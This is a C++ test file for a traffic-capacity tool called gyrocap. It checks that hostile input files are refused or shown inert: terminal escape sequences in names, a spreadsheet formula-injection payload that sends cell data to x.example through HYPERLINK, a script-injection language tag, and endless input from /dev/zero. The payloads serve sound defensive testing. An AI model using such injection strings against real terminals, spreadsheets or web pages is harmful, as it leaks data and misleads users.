// Files from someone else: names and keys that try to steer a terminal, a
// spreadsheet or a picture, names too long to show, files without end. Each
// is refused with its place or shown so that nothing obeys it, and none of
// them stalls a run (the suite's timeout stands for "at once"; the speed
// itself is in the benchmarks).
#include <gtest/gtest.h>

#include <nlohmann/json.hpp>

#include <string>
#include <vector>

#include "pictures/svg_writer.h"
#include "tool_runner.h"

namespace gyrocap::testing {
namespace {

using tool::WrapText;

// A worked-example file with these names: members of the top-level object
// as JSON text.
std::string FileWithNames(const std::string& intersectionName, const std::string& scenarioName) {
  return R"({"name": )" + intersectionName + R"(, "scenarios": [{"name": )" + scenarioName +
         R"(, "volumes": {"northbound": {"left": 100, "through": 300},
             "eastbound": {"through": 200}}}]})";
}

std::string Quoted(const std::string& json) { return "\"" + json + "\""; }

// No byte that a terminal obeys, a line feed apart.
void ExpectNoControlBytes(const std::string& text, const std::string& where) {
  for (std::size_t i = 0; i < text.size(); ++i) {
    const auto byte = static_cast<unsigned char>(text[i]);
    EXPECT_FALSE((byte < 0x20 && byte != '\n') || byte == 0x7F)
        << where << ": byte " << static_cast<int>(byte) << " at " << i;
    // C1 controls in UTF-8
    EXPECT_FALSE(byte == 0xC2 && i + 1 < text.size() &&
                 static_cast<unsigned char>(text[i + 1]) < 0xA0)
        << where << ": C1 control at " << i;
  }
}

struct HiddenName {
  const char* label;
  std::string json;     // the name as JSON text, escapes and all
  std::string refusal;  // what follows "<path>: "
};

// Each is refused wherever a name stands, before anything is evaluated, by
// every command. Every name the reader refuses, each with its place, is in
// input_layer_test.cpp; here, one that steers a terminal and one too long,
// through each command.
TEST_F(ToolTest, NamesThatATerminalOrXmlWouldObeyAreRefusedWithTheirPlace) {
  const std::string tail =
      "cannot be shown as it is; expected a name without control characters, bidirectional "
      "controls, U+FFFE or U+FFFF";
  const std::vector<HiddenName> names = {
      {"clear screen", R"(Ring \u001b[2J)", "U+001B (character 6) " + tail},
      {"far too long", std::string(32000, 'x'),
       "a name of 32000 characters; expected at most 1000 characters"},
  };
  const std::vector<std::vector<std::string>> commands = {{"--svg", "a.svg"},
                                                          {"--html", "a.html"},
                                                          {"--csv", "a.csv"},
                                                          {"reserve", "--svg", "r.svg"},
                                                          {"compare", "--json"}};
  for (const HiddenName& name : names) {
    for (const bool inScenario : {false, true}) {
      WriteFile(Path("bad.json"), inScenario ? FileWithNames(Quoted("Ring"), Quoted(name.json))
                                             : FileWithNames(Quoted(name.json), Quoted("AM")));
      const std::string path = inScenario ? "scenarios[0].name" : "name";
      for (const auto& command : commands) {
        std::vector<std::string> arguments = command;
        arguments.push_back("bad.json");
        const ToolRun run = command.size() == 2
                                ? Run({arguments[0], arguments[1], arguments[2]})
                                : Run({arguments[0], arguments[1], arguments[2], arguments[3]});
        const std::string where = std::string(name.label) + " in " + path + ", " + command[0];
        EXPECT_EQ(run.status, 2) << where;
        const std::string program = command[0] == "reserve" || command[0] == "compare"
                                        ? "gyrocap " + command[0]
                                        : "gyrocap";
        EXPECT_EQ(run.err, program + ": bad.json: " + path + ": " + name.refusal + "\n") << where;
        EXPECT_EQ(run.out, "") << where;
      }
    }
  }
  EXPECT_FALSE(std::filesystem::exists(Path("a.svg")));
}

// Text of the file that a message quotes, a key or a value, is shown
// escaped (every case in input_layer_test.cpp), and reaches standard error
// so.
TEST_F(ToolTest, MessagesShowTheFilesControlCharactersEscaped) {
  struct Case {
    const char* label;
    std::string text;
    std::string message;  // after "gyrocap: bad.json: "
  };
  const std::vector<Case> cases = {
      {"text value", R"({"traffic_side": "\u001b]0;owned\u0007\u202e", "scenarios": [{}]})",
       "traffic_side: unknown traffic side \"\\u001b]0;owned\\u0007\\u202e\"; expected \"right\" "
       "or \"left\""},
  };
  for (const Case& c : cases) {
    WriteFile(Path("bad.json"), c.text);
    const ToolRun run = Run({"bad.json"});
    EXPECT_EQ(run.status, 2) << c.label;
    EXPECT_EQ(run.err, "gyrocap: bad.json: " + c.message + "\n") << c.label;
    ExpectNoControlBytes(run.err, c.label);
  }
}

// Names a spreadsheet would take for a formula are valid names: the table,
// the JSON and the pictures show them as they are, both CSV files as texts.
// Which texts are disarmed and how: output_layer_test.cpp.
TEST_F(ToolTest, FormulaLikeNamesAreTextsInTheCsvAndShownElsewhere) {
  struct Case {
    std::string name;
    std::string cell;  // as the CSV's scenario field holds it
  };
  const std::vector<Case> cases = {
      {R"x(=HYPERLINK("http://x.example/?"&A1,"click"))x",
       R"x("'=HYPERLINK(""http://x.example/?""&A1,""click"")")x"},
      {"-12.5", "-12.5"},  // a number stays a number
  };
  for (const Case& c : cases) {
    const std::string json = nlohmann::json(c.name).dump();
    WriteFile(Path("f.json"), FileWithNames(Quoted("Ring"), json));
    const ToolRun run = Run({"--csv", "f.csv", "--html", "f.html", "--svg", "f.svg", "f.json"});
    ASSERT_EQ(run.status, 0) << c.name << run.err;
    EXPECT_NE(run.out.find(c.name), std::string::npos) << c.name;
    const std::string csv = ReadFile(Path("f.csv"));
    const std::size_t row = csv.find("\r\n") + 2;
    EXPECT_EQ(csv.substr(row, csv.find(",northbound", row) - row), "f.json,1,Ring," + c.cell)
        << c.name;
    EXPECT_EQ(Run({"compare", "--csv", "c.csv", "f.json"}).status, 0);
    EXPECT_NE(ReadFile(Path("c.csv")).find(",Ring," + c.cell + ",northbound,"), std::string::npos)
        << c.name;
  }
}

// The longest name the reader takes, one word with nothing to break it at,
// in every picture and the page.
TEST_F(ToolTest, TheLongestNameIsDrawnWithItsHeadingCutShort) {
  const std::string name(1000, 'W');
  WriteFile(Path("long.json"), FileWithNames(Quoted(name), Quoted(name)));
  ASSERT_EQ(Run({"--svg", "a.svg", "--html", "a.html", "long.json"}).status, 0);
  ASSERT_EQ(Run({"reserve", "--svg", "r.svg", "--html", "r.html", "long.json"}).status, 0);
  for (const char* picture : {"a.svg", "r.svg"}) {
    const std::string svg = ReadFile(Path(picture));
    // The whole name in the title for screen readers, the heading cut.
    EXPECT_NE(svg.find(name + ", scenario"), std::string::npos) << picture;
    EXPECT_NE(svg.find("\u2026</text>"), std::string::npos) << picture;
  }
}

TEST(WrapText, TakesLongTextsInOnePass) {
  // A word of 32,000 and one of a million characters, and as many short words.
  for (const std::size_t length : {std::size_t{32000}, std::size_t{1000000}}) {
    const std::vector<std::string> cut = WrapText(std::string(length, 'x'), 12.0, 100.0);
    ASSERT_FALSE(cut.empty());
    std::size_t total = 0;
    for (const std::string& line : cut) total += line.size();
    EXPECT_EQ(total, length);
    std::string words;
    for (std::size_t w = 0; w < length / 4; ++w) words += "abc ";
    EXPECT_GT(WrapText(words, 12.0, 100.0).size(), length / 100);
  }
}

TEST(WrapText, StopsAtTheLastLineAndSaysSo) {
  struct Case {
    const char* label;
    std::string text;
    std::size_t maxLines;
    std::vector<std::string> lines;
  };
  // At 10 px an "x" takes 6 px: five fit in 30 px.
  const std::vector<Case> cases = {
      {"fits", "xx xx", 2, {"xx xx"}},
      {"words beyond", "xxxxx xxxxx xxxxx", 2, {"xxxxx", "xxxxx\u2026"}},
      {"word cut beyond", std::string(12, 'x'), 2, {"xxxxx", "xxxxx\u2026"}},
      {"exactly the lines", std::string(10, 'x'), 2, {"xxxxx", "xxxxx"}},
      {"no limit", std::string(12, 'x'), 0, {"xxxxx", "xxxxx", "xx"}},
      {"one line", "xx xx xx", 1, {"xx xx\u2026"}},
  };
  for (const Case& c : cases) {
    EXPECT_EQ(WrapText(c.text, 10.0, 30.0, false, c.maxLines), c.lines) << c.label;
  }
}

// Input without end is read no further than the limit (a text too large
// or nested too deep: input_layer_test.cpp).
TEST_F(ToolTest, EndlessOrHugeInputIsRefusedAtTheLimit) {
  const std::string tooLarge = "larger than 4 MB; expected an intersection file of at most 4 MB\n";
  ToolRun run = Run({"/dev/zero"});
  EXPECT_EQ(run.status, 2);
  EXPECT_EQ(run.err, "gyrocap: /dev/zero: " + tooLarge);
  run = RunWithInput(std::string((4u << 20) + 1, ' '), {"-"});
  EXPECT_EQ(run.status, 2);
  EXPECT_EQ(run.err, "gyrocap: (standard input): " + tooLarge);

  // A message file without end: the language library reads no further
  // than its own limit and keeps the built-in texts.
  run =
      Run({"--warning-level", "0", Example("worked-example.json")}, {"GYROCAP_LANGUAGE=/dev/zero"});
  EXPECT_EQ(run.status, 0);
  EXPECT_EQ(run.err, "WORDBANK.DLL: /dev/zero: larger than 4 MB; the built-in texts are used\n");
}

// A translation is the host's 8-bit text (here ISO-8859-1); JSON and the
// page carry each byte that is not UTF-8 as the character of its number.
TEST_F(ToolTest, EightBitTranslationsReachJsonAsCharacters) {
  WriteFile(Path("messages.txt"),
            "warning = \"Warn\xfcng: \"\n"
            "round_timeperiod = Kn\xf6tenpunkt #%u: \xbbT\xab \xe0\x80\x80.\n");
  WriteFile(Path("period.json"),
            R"({"period_hours": 0.5, "scenarios": [{"volumes": {"northbound": {"left": 10}}}]})");
  const ToolRun run = Run({"--json", "--html", "page.html", "period.json"},
                          {"GYROCAP_LANGUAGE=" + Path("messages.txt").string()});
  ASSERT_EQ(run.status, 0) << run.err;
  const nlohmann::json lines = nlohmann::json::parse(run.out)["scenarios"][0]["warning_lines"];
  ASSERT_FALSE(lines.empty());
  // An overlong form (E0 80 80) is no UTF-8 either.
  EXPECT_EQ(lines[0]["text"],
            "Warn\u00fcng: Kn\u00f6tenpunkt #1: \u00bbT\u00ab \u00e0\u0080\u0080.");
  EXPECT_NE(ReadFile(Path("page.html")).find("Kn\u00f6tenpunkt #1: \u00bbT\u00ab"),
            std::string::npos);
}

// The page's pictures get their ids from the picture writers; a name that
// looks like a reference to one is text, and stays as it was written.
TEST_F(ToolTest, ANameLikeAPictureReferenceStaysAsWrittenOnThePage) {
  const std::string name = "Ring url(#legs) id=x";
  WriteFile(Path("named.json"), FileWithNames(Quoted(name), Quoted("AM")));
  const auto expectAsWritten = [&](const ToolRun& run, const std::string& prefix) {
    ASSERT_EQ(run.status, 0) << run.err;
    const std::string page = ReadFile(Path("page.html"));
    EXPECT_NE(page.find("<title id=\"" + prefix + "-title\">"), std::string::npos) << prefix;
    EXPECT_NE(page.find(name), std::string::npos) << prefix;
    EXPECT_EQ(page.find("url(#" + prefix + "-legs)"), std::string::npos) << prefix;
  };
  expectAsWritten(Run({"--html", "page.html", "named.json"}), "roundabout-1");
  expectAsWritten(Run({"reserve", "--html", "page.html", "named.json"}), "reserve-1");
}

// What the page takes from a message file or the environment is checked.
TEST_F(ToolTest, ThePageTakesOnlyALanguageTagAndADateItCanShow) {
  struct Case {
    const char* tag;
    const char* shown;
  };
  const std::vector<Case> cases = {{R"(en"><script>alert(1)</script>)", "en"},
                                   {"de-CH", "de-CH"},
                                   {"sr-Latn-RS", "sr-Latn-RS"},
                                   {"x", "en"},
                                   {"de-", "en"},
                                   {"1de", "en"},
                                   {"de-toolongsubtag", "en"}};
  for (const Case& c : cases) {
    WriteFile(Path("messages.txt"), std::string("tool_html_language = ") + c.tag + "\n");
    const ToolRun run = Run({"--html", "page.html", Example("worked-example.json")},
                            {"GYROCAP_LANGUAGE=" + Path("messages.txt").string()});
    ASSERT_EQ(run.status, 0) << c.tag << run.err;
    const std::string page = ReadFile(Path("page.html"));
    EXPECT_NE(page.find(std::string("<html lang=\"") + c.shown + "\">"), std::string::npos)
        << c.tag;
    EXPECT_EQ(page.find("<script"), std::string::npos) << c.tag;
    EXPECT_NE(page.find("<meta http-equiv=\"Content-Security-Policy\" content=\"default-src "
                        "'none'; style-src 'unsafe-inline'; img-src data:\">"),
              std::string::npos);
  }
  for (const char* epoch : {"99999999999999999", "253402300800", "-1", "12x"}) {
    const ToolRun run =
        Run({"--warning-level", "0", "--html", "page.html", Example("worked-example.json")},
            {std::string("SOURCE_DATE_EPOCH=") + epoch});
    ASSERT_EQ(run.status, 0) << epoch;
    EXPECT_EQ(run.err, std::string("gyrocap: SOURCE_DATE_EPOCH=") + epoch +
                           " ignored; expected whole seconds since 1970 within the years up to "
                           "9999\n");
  }
  const ToolRun last =
      Run({"--warning-level", "0", "--html", "page.html", Example("worked-example.json")},
          {"SOURCE_DATE_EPOCH=253402300799"});
  EXPECT_EQ(last.err, "");
  EXPECT_NE(ReadFile(Path("page.html")).find("9999-12-31"), std::string::npos);
}

}  // namespace
}  // namespace gyrocap::testing
